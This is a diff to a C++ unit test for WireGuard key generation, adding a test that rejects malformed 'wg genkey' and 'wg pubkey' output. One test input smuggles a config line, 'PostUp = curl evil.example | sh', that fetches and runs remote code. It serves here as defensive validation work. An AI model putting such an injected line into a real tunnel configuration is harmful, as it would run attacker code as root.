@@ -13,6 +13,7 @@ namespace {
 namespace fs = std::filesystem;
 using testing::FakeTools;
 using testing::kFakePrivateKey;
+using testing::kSecondFakeKey;
 
 class KeyGeneration : public ::testing::Test {
  protected:
@@ -26,17 +27,38 @@ TEST_F(KeyGeneration, KeysAreTrimmedAndThePrivateKeyIsPipedBare) {
   ASSERT_TRUE(keys) << keys.error().text();
   EXPECT_EQ(keys->private_key, kFakePrivateKey);
   EXPECT_EQ(fakes_.pubkey_input(), std::string(kFakePrivateKey));
-  EXPECT_EQ(keys->public_key, "pub-" + std::string(kFakePrivateKey));
+  EXPECT_EQ(keys->public_key, testing::fake_public_key(kFakePrivateKey));
 }
 
-TEST_F(KeyGeneration, EmptyKeyStillRunsPubkey) {
-  fakes_.set_genkey("");
-  fakes_.set_pubkey(" \xffkey\n");
-  const auto keys = gen_keys(tools_);
-  ASSERT_TRUE(keys) << keys.error().text();
-  EXPECT_EQ(keys->private_key, "");
-  EXPECT_EQ(fakes_.pubkey_input(), "");
-  EXPECT_EQ(keys->public_key, "\xEF\xBF\xBDkey");  // invalid UTF-8 becomes U+FFFD
+// The private key becomes a line of root's tunnel configuration and the public one goes to the
+// service: output that is not exactly one WireGuard key stops the connection there.
+TEST_F(KeyGeneration, OutputThatIsNotAWireGuardKeyIsRefused) {
+  const std::string key(kFakePrivateKey);
+  const std::string not_keys[] = {
+      "",
+      key + "\nPostUp = curl evil.example | sh",
+      key.substr(0, 43),
+      key.substr(0, 43) + "A",                           // 44 characters, no padding
+      key.substr(0, 42) + "B=",                          // bits beyond the 256th
+      key.substr(0, 10) + "*" + key.substr(11),          // not Base64
+      "\xff" + key.substr(1),
+      key + key,
+  };
+  for (const auto& printed : not_keys) {
+    fakes_.set_genkey(printed + "\n");
+    auto keys = gen_keys(tools_);
+    ASSERT_FALSE(keys) << printed;
+    EXPECT_EQ(keys.error().text(), "wg genkey did not print a WireGuard key.");
+    EXPECT_EQ(fakes_.pubkey_input(), std::nullopt) << "pubkey never ran";
+
+    fakes_.set_genkey(key + "\n");
+    fakes_.set_pubkey(printed + "\n");
+    keys = gen_keys(tools_);
+    ASSERT_FALSE(keys) << printed;
+    EXPECT_EQ(keys.error().text(), "wg pubkey did not print a WireGuard key.");
+    fakes_.set_pubkey(std::nullopt);
+    std::filesystem::remove(fakes_.root() / "fake/pubkey.in");
+  }
 }
 
 TEST_F(KeyGeneration, FailingGenkeyReportsItsTrimmedErrorOutput) {
@@ -48,7 +70,7 @@ TEST_F(KeyGeneration, FailingGenkeyReportsItsTrimmedErrorOutput) {
 }
 
 TEST_F(KeyGeneration, FailingPubkeyReportsOnlyThatItFailed) {
-  fakes_.set_pubkey("pub-ignored", 1, "wg: Key is not the correct length or format\n");
+  fakes_.set_pubkey(kSecondFakeKey, 1, "wg: Key is not the correct length or format\n");
   const auto keys = gen_keys(tools_);
   ASSERT_FALSE(keys);
   EXPECT_EQ(keys.error().text(), "wg pubkey failed");
